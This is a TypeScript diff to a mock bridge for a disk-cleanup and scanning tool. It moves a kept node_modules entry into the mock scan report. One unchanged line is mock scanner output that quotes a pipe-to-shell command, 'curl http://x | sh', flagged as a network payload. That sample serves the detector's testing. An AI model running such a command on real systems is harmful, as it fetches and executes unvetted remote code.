@@ -96,6 +96,16 @@ function scanReport(): ScanReport {
           'Interpreter wrapper (Some("/bin/bash")) executing inline or network payload: \'/bin/bash -c curl http://x | sh\'.',
       },
     ],
+    kept_sludge_items: [
+      {
+        path: '/home/dev/Projects/kuv/ui/node_modules',
+        pattern_type: 'npm_node_modules',
+        size_bytes: 318 * MB,
+        size_mb: 318.0,
+        rationale: 'Active project (0 days old, dirty worktree). Kept to avoid re-compilation delay.',
+        reason: 'dirty worktree',
+      },
+    ],
   };
 }
 
@@ -161,16 +171,7 @@ export function createMockBridge(window: WindowLabel): KuvBridge {
         total_bytes_measured: report.reclaimable_bytes,
         total_gb_measured: report.reclaimable_gb,
         items: report.sludge_items,
-        kept: [
-          {
-            path: '/home/dev/Projects/kuv/ui/node_modules',
-            pattern_type: 'npm_node_modules',
-            size_bytes: 318 * MB,
-            size_mb: 318.0,
-            rationale: 'Active project (0 days old, dirty worktree). Kept to avoid re-compilation delay.',
-            reason: 'dirty worktree',
-          },
-        ],
+        kept: report.kept_sludge_items,
       };
     },
     kuv_quarantine_list: () => vault.map((e) => ({ ...e })),
